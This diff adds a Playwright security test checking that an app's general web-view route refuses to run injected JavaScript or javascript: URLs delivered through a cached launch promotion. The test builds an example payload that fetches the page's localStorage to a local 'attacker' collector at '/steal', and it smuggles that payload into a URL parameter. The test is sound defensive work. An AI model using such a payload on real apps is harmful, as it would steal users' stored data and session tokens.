@@ -1,0 +1,82 @@
+import assert from 'node:assert/strict';
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { after, before, test } from 'node:test';
+
+import type { Page } from 'playwright-core';
+
+import { appUnderTest, chooseCompanyAndConsent, freshPage, signIn, waitForTabs } from './harness';
+
+const app = appUnderTest();
+
+// A server of another origin that records what reaches it, as an attacker's would.
+const received: string[] = [];
+let collector: http.Server;
+let collectorUrl = '';
+before(async () => {
+  collector = http.createServer((req, res) => {
+    received.push(req.url ?? '');
+    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
+    res.end();
+  });
+  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
+  collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
+});
+after(() => new Promise<void>((resolve) => collector.close(() => resolve())));
+
+/** What the script would do: mark the app's page and send everything the app stores away. */
+const stealing = () =>
+  `window.top.__ran = true;` +
+  `fetch('${collectorUrl}/steal?d=' + encodeURIComponent(JSON.stringify(window.top.localStorage)));`;
+
+/** Caches a launch promotion addressing `url`, restarts and taps the promotion. */
+async function openPromotion(page: Page, url: string) {
+  await page.evaluate((address) => {
+    const promotion = { images: [{ url: '/web/promotion.png' }], url: address, title: '春季活动' };
+    localStorage.setItem(
+      'appAdSettings',
+      JSON.stringify({ launch: { enabled: true, adMode: 'self', promotion } }),
+    );
+  }, url);
+  await page.reload();
+  await page.getByText('点击查看详情或跳转第三方应用').click();
+}
+
+test('an outside address opening the general web page runs no script of its own', async () => {
+  const { page, errors, context } = await freshPage(app.browser, app.standIn);
+  const sentAway: string[] = [];
+  page.on('request', (request) => {
+    if (request.url().startsWith(collectorUrl)) sentAway.push(request.url());
+  });
+  await chooseCompanyAndConsent(page);
+  await signIn(page, '13800000001', 'Passw0rd!');
+  await waitForTabs(page);
+  const stored = await page.evaluate(() => Object.keys(localStorage).join(','));
+  assert.ok(stored.length > 0, 'the signed-in app has stored something to steal');
+
+  // The page loads, the script given with it does not run.
+  const pageUrl = `${app.standIn.url}/web/promotion`;
+  await openPromotion(
+    page,
+    `app://GeneralWebView?url=${encodeURIComponent(pageUrl)}&title=${encodeURIComponent('活动')}` +
+      `&injectedJavaScript=${encodeURIComponent(stealing())}`,
+  );
+  await page.frameLocator('iframe').first().getByText('查看活动细则').waitFor();
+  await page.getByText('活动', { exact: true }).first().waitFor();
+
+  // A script address as the page: nothing loads and nothing runs.
+  await openPromotion(
+    page,
+    `app://GeneralWebView?title=${encodeURIComponent('脚本')}&url=${encodeURIComponent(
+      `javascript:${stealing()}`,
+    )}`,
+  );
+  await page.getByText('脚本', { exact: true }).first().waitFor();
+  await page.waitForTimeout(1000);
+
+  assert.equal(await page.evaluate(() => (window as { __ran?: boolean }).__ran), undefined);
+  assert.deepEqual(sentAway, []);
+  assert.deepEqual(received, []);
+  assert.deepEqual(errors, []);
+  await context.close();
+});
